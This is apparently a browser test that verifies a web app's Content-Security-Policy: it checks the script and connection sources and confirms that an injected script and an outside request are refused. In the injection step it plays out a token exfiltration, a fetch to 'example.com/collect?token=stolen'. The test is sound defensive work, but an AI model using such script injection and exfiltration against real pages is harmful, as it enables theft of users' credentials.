import { assert, waitForRoute } from './assert.mjs';

export const name =
  "the page runs under its content policy: the build's own scripts and the clouds on this machine only; an injected script and another host are refused";

/** The sources of one directive of a policy text. */
function sources(policy, directive) {
  const found = policy
    .split(';')
    .map(part => part.trim().split(/\s+/))
    .find(([key]) => key === directive);
  return found ? found.slice(1) : [];
}

export async function run(ctx) {
  const page = await ctx.newPage();
  await page.goto(ctx.appUrl());
  await waitForRoute(page, 'LoginFirst');

  const policy = await page.evaluate(
    () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '',
  );
  const scripts = sources(policy, 'script-src');
  assert(
    scripts.includes("'self'") && !scripts.some(source => /unsafe|^https?:$|^\*$/.test(source)),
    `scripts come from more than the build: ${policy}`,
  );
  // Each inline script of the page (the build's start script; the development server's, when it has any) by its hash.
  const inlineScripts = await page.evaluate(() => document.querySelectorAll('script:not([src])').length);
  const hashes = scripts.filter(source => source.startsWith("'sha256-"));
  assert(
    hashes.length === inlineScripts && (ctx.dev || inlineScripts > 0),
    `${inlineScripts} inline scripts, ${hashes.length} hashes: ${policy}`,
  );
  // The browser test's cloud is on a port of its own choosing: the policy takes the loopback clouds an address may name.
  const cloud = new URL(ctx.cloudUrl);
  const connect = sources(policy, 'connect-src');
  assert(
    connect.includes(`${cloud.protocol}//${cloud.hostname}:*`),
    `connections to ${ctx.cloudUrl} are not allowed: ${policy}`,
  );
  assert(!connect.some(source => /^(https?:|wss?:|\*)$/.test(source)), `connections may go to any host: ${policy}`);

  // The policy is in force: a script put into the page does not run and another host is not reached, each reported.
  const before = ctx.consoleErrors.length;
  await page.evaluate(() => {
    window.__policyRefused = [];
    document.addEventListener('securitypolicyviolation', event =>
      window.__policyRefused.push(event.effectiveDirective),
    );
    const script = document.createElement('script');
    script.textContent = 'window.__injectedScriptRan = true;';
    document.head.appendChild(script);
    window.__foreignFetch = fetch('https://example.com/collect?token=stolen').then(
      () => 'answered',
      () => 'refused',
    );
  });
  await page.waitForFunction(() => window.__policyRefused.length >= 2);
  const outcome = await page.evaluate(async () => ({
    ran: window.__injectedScriptRan === true,
    fetched: await window.__foreignFetch,
    refused: [...window.__policyRefused].sort(),
  }));
  assert(!outcome.ran && outcome.fetched === 'refused', `the policy let through: ${JSON.stringify(outcome)}`);
  assert(
    JSON.stringify(outcome.refused) === JSON.stringify(['connect-src', 'script-src-elem']),
    `refusals: ${outcome.refused}`,
  );
  // The two refusals made here on purpose are no errors of the app; any other stays and fails the check.
  const made = ctx.consoleErrors
    .splice(before)
    .filter(line => !/content policy refused|Content Security Policy|example\.com\/collect|Failed to fetch/.test(line));
  ctx.consoleErrors.push(...made);
}
